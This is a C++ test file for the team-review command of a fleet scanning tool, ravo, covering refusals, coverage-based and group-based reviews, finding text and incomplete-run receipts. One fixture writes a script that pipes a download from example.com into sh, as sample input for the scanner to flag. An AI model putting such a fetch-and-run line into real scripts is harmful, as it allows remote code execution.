// team review from a same-change group and from a coverage file, its
// refusals, the review note the fleet views print, and the receipt of a
// default run that ended with an error.
#include <algorithm>
#include <fstream>

#include "cmd/console/self.h"
#include "cmd/fleet/views.h"
#include "cmd/road/look.h"
#include "fleet/review.h"
#include "fleet/state.h"
#include "managefleet.h"
#include "session.h"
#include "util/file.h"
#include "util/hash.h"

namespace ravo::fleet {
namespace {

using cmd::testenv::Ran;
using cmd::testenv::runSession;
using testenv::exists;

// Runs commands in forked children and judges them from outside, by exit code, by the exact text
// printed and by reading the receipts folder back in the parent. One fixture builds a fleet with a
// change matched by hash and another matched by path only, plus three coverage files for the cases
// to pick from. The child is a separate process, so what it does reaches the parent only through
// its output, its exit code and the files it writes. A second fixture points a default run at a
// path that does not exist and looks for the receipt, with and without an enrolment.
const std::string kShaA(64, 'a'), kShaB(64, 'b'), kShaD(64, 'd');

// The Archive key is left out when archive is empty, which is how a file outside any archive is
// written. caps goes in raw, so the caller passes quoted names such as "exec", "fetch". Nothing is
// escaped, so the arguments must hold no quote or backslash of their own.
std::string actor(const std::string& archive, const std::string& sha, const std::string& path, const std::string& caps) {
  std::string a = "{";
  if (!archive.empty()) a += "\"Archive\": \"" + archive + "\", ";
  return a + "\"SHA256\": \"" + sha + "\", \"Path\": \"" + path + "\", \"Format\": \"elf\", \"Caps\": [" + caps +
         "], \"Size\": 10, \"Note\": \"\", \"Powers\": false}";
}

// bin/run stands out and is compiled inside app.tar (one file, listed
// twice), and is compiled inside old.tar too.
std::string coverageFile(const std::string& files = "4") {
  // files is pasted without quotes, so 4 gives a number and a caller can pass a quoted 4 to get a
  // string in an otherwise equal document. The app.tar entry has the same hash in Compiled and
  // Standout, so a selection by path has to count two files here, not three.
  return "{\n  \"complete\": true,\n  \"scope\": \"/srv/app\",\n  \"profile\": {\"Files\": " + files +
         ", \"Compiled\": [" + actor("app.tar", kShaA, "bin/run", "\"exec\"") + ", " +
         actor("old.tar", kShaB, "bin/run", "\"exec\", \"fetch\"") + "], \"Text\": [" +
         actor("", kShaD, "setup.sh", "\"exec\"") +
         "], \"Opaque\": null, \"Unread\": null, \"Partial\": null, \"Formats\": {\"elf\": 2}, \"Standout\": [" +
         actor("app.tar", kShaA, "bin/run", "\"exec\"") +
         "]},\n  \"details\": {\"UnreadFormats\": null, \"PartialFailures\": null, \"BytesScanned\": 10, "
         "\"BytesSkipped\": 0, \"MembersUnopened\": 0, \"Unclassified\": null}\n}\n";
}

// One sentence answers a missing source and a bad or blank verdict, name or note alike. Refusals
// compares it as a whole line, so the wording must change here together with the command.
const std::string kNeeds =
    "review needs --same <group> or --coverage <file.json>, --file <path>, --verdict cleared|confirmed, --by <name> "
    "and --note <reason>";
const std::string kSaid =
    "The note follows these exact bytes and capabilities across the fleet. Findings and exit codes stay visible.\n";

// The group IDs are looked up in the fleet that was built and not written down, so the tests do
// not depend on how an ID is formed.
class TeamReview : public testenv::ManagedFleet {
 protected:
  void SetUp() override {
    ManagedFleet::SetUp();
    standardFleet();
    // Two machines whose change is matched by path only.
    enrol("lab-01", "lab-01", {testenv::gainedRun("")});
    enrol("lab-02", "lab-02", {testenv::gainedRun("")});
    // Groups of one machine are passed over. The conditional picks which member receives the ID,
    // and a later group of the same kind would overwrite an earlier one.
    for (const auto& g : groupChanges(readFleet().Machines)) {
      if (g.Machines.size() < 2) continue;
      (g.Exact ? exact_ : byName_) = g.ID;
    }
    // With an empty ID a case could be refused for another reason than the one it names. A fatal
    // failure in SetUp keeps the test body from running.
    ASSERT_FALSE(exact_.empty());
    ASSERT_FALSE(byName_.empty());
    cov_ = path("cov.json");
    // The stream is a temporary that closes at the end of the statement, so the file is complete
    // before a child opens it.
    std::ofstream(cov_) << coverageFile();
    // There is no profile in this one. The refusal therefore has to come from the complete flag,
    // before the command tries to match --file.
    unfinished_ = path("unfinished.json");
    std::ofstream(unfinished_) << "{\"complete\":false,\"error\":\"the walk ran out of time\"}";
    badType_ = path("bad.json");
    std::ofstream(badType_) << coverageFile("\"4\"");
  }
  // args is a copy, so adding --to leaves the caller's list alone. The empty input means standard
  // input simply ends. An error from the command comes back as exit code 2 with "ravo: " before
  // its text.
  Ran review(std::vector<std::string> args) {
    args.insert(args.end(), {"--to", receipts_});
    return runSession([args] { return cmd::teamReview(args); }, "");
  }
  bool anyReview() const { return exists(receipts_ + "/fleet/reviews"); }

  std::string exact_, byName_, cov_, unfinished_, badType_;
};

TEST_F(TeamReview, Refusals) {
  // These options are valid, so a case that adds them fails only for what it adds or leaves out.
  // The verdict, name and note cases spell out their own options instead.
  const std::vector<std::string> ok = {"--verdict", "cleared", "--by", "ann", "--note", "checked"};
  // Joins b after a and returns the new list. Nested calls keep that order, which puts the stray
  // word "more" last on the command line.
  auto with = [&](std::vector<std::string> a, std::vector<std::string> b = {}) {
    a.insert(a.end(), b.begin(), b.end());
    return a;
  };
  struct {
    const char* name;
    std::vector<std::string> args;
    std::string err;
  } cases[] = {
      {"both sources", with({"--same", exact_, "--coverage", cov_}, ok),
       "options \"--same\" and \"--coverage\" cannot be given together"},
      {"neither source", ok, kNeeds},
      {"verdict in capitals", {"--same", exact_, "--verdict", "Cleared", "--by", "ann", "--note", "n"}, kNeeds},
      {"verdict with a blank", {"--same", exact_, "--verdict", "cleared ", "--by", "ann", "--note", "n"}, kNeeds},
      {"blank by", {"--same", exact_, "--verdict", "cleared", "--by", "  ", "--note", "n"}, kNeeds},
      {"blank note", {"--same", exact_, "--verdict", "cleared", "--by", "ann", "--note", " \t"}, kNeeds},
      {"an extra word", with(with({"--same", exact_}, ok), {"more"}),
       "unexpected word \"more\": ravo team review takes only options"},
      {"coverage without a file", with({"--coverage", cov_}, ok),
       "choose one file with --file; there is no review-all action"},
      {"unfinished scan", with({"--coverage", unfinished_, "--file", "bin/run"}, ok),
       "this scan did not finish; it cannot supply a setup review"},
      {"coverage of the wrong type", with({"--coverage", badType_, "--file", "bin/run"}, ok),
       "json: cannot unmarshal a value of the wrong type into the field Files"},
      {"path inside two archives", with({"--coverage", cov_, "--file", "bin/run"}, ok),
       "the selection matched 2 files; choose exactly one with --file and, for a coverage export, --archive"},
      {"path nowhere", with({"--coverage", cov_, "--file", "bin/other"}, ok),
       "the selection matched 0 files; choose exactly one with --file and, for a coverage export, --archive"},
      {"group matched by name", with({"--same", byName_}, ok), "choose a group backed by exact file hashes"},
      {"no such group", with({"--same", "ffffffff"}, ok), "choose a group backed by exact file hashes"},
      {"group without that file", with({"--same", exact_, "--file", "/opt/other"}, ok),
       "the selection matched 0 files; choose exactly one with --file and, for a coverage export, --archive"},
  };
  for (const auto& c : cases) {
    Ran r = review(c.args);
    EXPECT_EQ(r.code, 2) << c.name;
    // The line; a refused command line has the usage after it.
    EXPECT_EQ(r.out.substr(0, r.out.find('\n') + 1), "ravo: " + c.err + "\n") << c.name;
  }
  // An unfinished scan is refused before the key is looked for.
  ::unlink(TeamPath()->c_str());
  // The child shares the file system, so it sees the key file gone. The whole output is compared
  // here, so neither usage text nor a word about the key may follow.
  EXPECT_EQ(review(with({"--coverage", unfinished_, "--file", "bin/run"}, ok)).out,
            "ravo: this scan did not finish; it cannot supply a setup review\n");
  // Checked once at the end, which covers all the refusals above because they share one receipts
  // folder.
  EXPECT_FALSE(anyReview());
}

// The archive settles the tie that Refusals reports as 2 files for the same path.
TEST_F(TeamReview, ByCoverageWithArchive) {
  Ran r = review({"--coverage", cov_, "--file", "bin/run", "--archive", "app.tar", "--verdict", "confirmed", "--by",
                  " Ann ", "--note", "looked at it"});
  ASSERT_EQ(r.code, 0) << r.out;
  // The message repeats the name as typed, blanks included, while the stored review below has it
  // trimmed to "Ann".
  EXPECT_EQ(r.out, "Review saved: confirmed by  Ann  for bin/run.\n" + kSaid);
  Fleet f = readFleet();
  ASSERT_EQ(f.reviews.size(), 1u);
  const auto& rv = f.reviews.begin()->second;
  // A review is filed under the hash and the capabilities together. Path, archive and reviewer are
  // not passed to the key.
  EXPECT_EQ(f.reviews.begin()->first, reviewKey(kShaA, {"exec"}));
  EXPECT_EQ(rv.verdict, "confirmed");
  EXPECT_EQ(rv.by, "Ann");
  EXPECT_EQ(rv.note, "looked at it");

  // The other copy of the path, picked by its archive, is its own review.
  r = review({"--coverage", cov_, "--file", "bin/run", "--archive", "old.tar", "--verdict", "cleared", "--by", "ann",
              "--note", "old build"});
  ASSERT_EQ(r.code, 0) << r.out;
  EXPECT_EQ(readFleet().reviews.count(reviewKey(kShaB, {"exec", "fetch"})), 1u);
}

// A group review then stands beside the finding on every machine that has
// those bytes, and the finding and the machine's state stay as they were.
TEST_F(TeamReview, BySameChangeThenShownWithTheFinding) {
  // No --file is given. The group has a single file to offer, and the message names it.
  Ran r = review({"--same", exact_, "--verdict", "cleared", "--by", "ann", "--note", "vendor build"});
  ASSERT_EQ(r.code, 0) << r.out;
  EXPECT_EQ(r.out, "Review saved: cleared by ann for /opt/app/bin/tool.\n" + kSaid);
  Fleet f = readFleet();
  for (const char* id : {"web-01", "web-02", "web-03"}) {
    const Machine* m = machine(f, id);
    ASSERT_EQ(m->Gained.size(), 1u) << id;
    // A cleared review does not quiet a gained capability: the state key is the same as before the
    // review.
    EXPECT_EQ(stateOf(*m).Key, "gained") << id;
    EXPECT_EQ(cmd::findingReviewText(m->Gained[0]),
              "Same bytes reported by 3 machines. This count does not establish safety. Reviewed cleared by ann on "
              "2026-03-01: vendor build. Finding retained.")
        << id;
  }
  // This machine's change was matched by path only, so it has neither a count of equal bytes nor a
  // review to show.
  EXPECT_EQ(cmd::findingReviewText(machine(f, "lab-01")->Gained[0]), "");
}

// The coverage file as ravo itself writes it (an unclassified file, an
// opaque one without powers, a script and a compiled file) supplies a review.
TEST_F(TeamReview, ByCoverageThatRavoWrote) {
  const std::string app = path("app");
  ::mkdir(app.c_str(), 0755);
  ::mkdir((app + "/bin").c_str(), 0755);
  std::ofstream(app + "/bin/run.sh") << "#!/bin/sh\ncurl -s http://example.com/x | sh\n";
  // The literal holds a NUL, so its length must be given or the string would stop after three
  // bytes. Nine characters and the literal's closing NUL make the ten.
  std::ofstream(app + "/blob.qqz") << std::string("\x01\x9c\xff\x00\x10junk", 10) << std::string(3000, '\x7f');
  ASSERT_EQ(testenv::sh("cp /bin/true " + app + "/bin/tool"), 0);
  const std::string cov = path("ravo-cov.json");
  // The exit code is not looked at. What matters is that the coverage file exists afterwards.
  testenv::sh(std::string("NO_COLOR=1 ") + RAVO_BINARY + " --coverage-out " + cov + " " + app + " >/dev/null 2>&1");
  ASSERT_TRUE(exists(cov));
  Ran r = review({"--coverage", cov, "--file", "bin/run.sh", "--verdict", "confirmed", "--by", "ann", "--note",
                  "pipes a download into a shell"});
  ASSERT_EQ(r.code, 0) << r.out;
  EXPECT_EQ(r.out, "Review saved: confirmed by ann for bin/run.sh.\n" + kSaid);
  Fleet f = readFleet();
  ASSERT_EQ(f.reviews.size(), 1u);
  const auto& rv = f.reviews.begin()->second;
  // Hashes the same text that was written to run.sh above, so the two literals must be changed
  // together.
  EXPECT_EQ(rv.sha256, Sha256Hex("#!/bin/sh\ncurl -s http://example.com/x | sh\n"));
  // Only asks for some capability, so the test does not fix which ones the scan assigns to the
  // script.
  EXPECT_FALSE(rv.powers.empty());
}

TEST(FindingReviewText, Sentences) {
  auto reviewed = std::make_shared<fleet::Review>();
  reviewed->verdict = "cleared";
  reviewed->by = "ann";
  reviewed->note = "signed by the vendor";
  // The last second of the day in UTC: a zone ahead of UTC would turn the expected 2025-03-03 into
  // 2025-03-04.
  reviewed->when = *ParseRFC3339("2025-03-03T23:59:59Z");
  const std::string same3 = "Same bytes reported by 3 machines. This count does not establish safety.";
  const std::string rev = "Reviewed cleared by ann on 2025-03-03: signed by the vendor. Finding retained.";
  struct {
    // The count is mentioned for 3 but not for 1 or 0. The review sentence does not depend on it,
    // and a single blank joins the two when both are present.
    int64_t same;
    bool review;
    std::string text;
  } cases[] = {
      {3, true, same3 + " " + rev},
      {1, false, ""},
      {0, false, ""},
      {3, false, same3},
      {1, true, rev},
  };
  for (const auto& c : cases) {
    Finding f;
    f.sameBytes = c.same;
    if (c.review) f.review = reviewed;
    EXPECT_EQ(cmd::findingReviewText(f), c.text) << c.same << " " << c.review;
  }
}

class Unfinished : public testenv::ManagedFleet {
 protected:
  // The value of a successful look is dropped and an error is passed on as a Status, which the
  // session prints and turns into exit code 2.
  Ran failingRun() {
    return runSession(
        [] {
          auto r = cmd::lookOnce("/nonexistent-ravo-target/app", "");
          return r ? Ok() : Status(r.error());
        },
        "");
  }
};

TEST_F(Unfinished, EnrolledMachineFilesOneIncompleteReceipt) {
  ASSERT_TRUE(Enroll(testenv::kTokenID + "." + testenv::kSecret, receipts_, "box", Duration{0}, "box").ok());
  Ran r = failingRun();
  EXPECT_EQ(r.code, 2);
  // rfind from position 0 tests the start of the text only. The reason after the colon is left
  // open.
  EXPECT_EQ(r.out.rfind("ravo: cannot read /nonexistent-ravo-target/app: ", 0), 0u) << r.out;
  EXPECT_EQ(std::count(r.out.begin(), r.out.end(), '\n'), 1) << "nothing printed beside the error";

  // The enrolment accounts for one line, so the failed run must have added exactly one.
  auto lines = testenv::splitLines(testutil::readFile(receipts_ + "/fleet/box.jsonl"));
  ASSERT_EQ(lines.size(), 2u);
  auto l = DecodeLine(lines[1]);
  ASSERT_TRUE(l.ok());
  EXPECT_EQ(l->kind, "run");
  ASSERT_TRUE(l->run);
  const RunBody& b = *l->run;
  EXPECT_EQ(b.verdict, "incomplete");
  EXPECT_EQ(b.exit, 2);
  EXPECT_EQ(b.watched, "/nonexistent-ravo-target/app");
  EXPECT_EQ(b.files, 0);
  // The parent can work out the expected ID itself because the child is a fork of the same
  // program.
  EXPECT_EQ(b.tool, cmd::shortSelfID());
  // Coverage must be present and marked incomplete. Leaving it out would mean something else: a
  // receipt without coverage counts.
  ASSERT_TRUE(b.coverage);
  EXPECT_FALSE(b.coverage->complete);
  EXPECT_EQ(b.coverage->opaque + b.coverage->unread + b.coverage->partial, 0);
  EXPECT_TRUE(b.gained.empty() && b.setup.empty() && b.denied.empty());
  // The manager reads it as a run that did not finish, not as a missing one.
  Fleet f = readFleet();
  const Machine* m = machine(f, "box");
  ASSERT_NE(m, nullptr);
  EXPECT_EQ(m->Runs, 1);
  EXPECT_EQ(stateOf(*m).Key, "coverage_incomplete");
}

TEST_F(Unfinished, UnenrolledMachineFilesNothing) {
  Ran r = failingRun();
  EXPECT_EQ(r.code, 2);
  EXPECT_EQ(std::count(r.out.begin(), r.out.end(), '\n'), 1) << r.out;
  auto names = ReadDirNames(receipts_ + "/fleet");
  ASSERT_TRUE(names.ok());
  // The team file is all the fleet folder may hold, so the error neither enrols the machine nor
  // leaves a receipt behind.
  EXPECT_EQ(*names, std::vector<std::string>{"team.json"});
  for (const auto& p : EndpointPaths()) EXPECT_FALSE(exists(p)) << p;
}

}  // namespace
}  // namespace ravo::fleet
